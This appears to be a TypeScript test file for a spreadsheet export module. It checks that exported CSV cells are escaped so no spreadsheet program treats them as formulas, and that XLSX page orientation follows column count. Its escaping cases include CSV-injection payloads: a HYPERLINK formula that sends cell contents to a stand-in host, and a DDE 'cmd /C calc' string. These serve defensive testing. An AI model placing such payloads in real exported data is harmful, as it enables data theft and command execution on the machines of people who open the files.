import { read } from '@e965/xlsx';
import { strFromU8, unzipSync } from 'fflate';
import { expect, test } from 'vitest';
import { toSeparatedText, toWorkbook } from './workbook.ts';

test.each([
  [`=HYPERLINK("http://a.example/?"&A1)`, `"'=HYPERLINK(""http://a.example/?""&A1)"`],
  ['=5', `'=5`],
  ['@SUM(A1)', `'@SUM(A1)`],
  [`+cmd|' /C calc'!A0`, `'+cmd|' /C calc'!A0`],
  ['-2+3', `'-2+3`],
  ['-', `'-`],
  ['-1,250.5', `"-1,250.5"`],
  ['-1,5', `"-1,5"`],
  ['-$5', '-$5'],
  ['+5%', '+5%'],
  ['-3000원', '-3000원'],
  ['a=b', 'a=b'],
])('of %s no spreadsheet program makes a formula', (cell, stored) => {
  expect(toSeparatedText([[cell]])).toBe(`\ufeff${stored}\r\n`);
});

test.each([
  [3, 'portrait'],
  [8, 'landscape'],
] as const)('the pages of a table with %i columns lie in %s, in the file itself', (columns, expected) => {
  const row = Array.from({ length: columns }, (_, i) => `${i}`);
  const { bytes, orientation } = toWorkbook([row, row]);
  expect(orientation).toBe(expected);
  const sheet = strFromU8(unzipSync(bytes)['xl/worksheets/sheet1.xml'] ?? new Uint8Array());
  expect(sheet).toMatch(new RegExp(`<pageMargins [^>]*/><pageSetup [^>]*orientation="${expected}"/>`));
  expect(read(bytes).Sheets.Sheet1?.A2?.v).toBe(0);
});
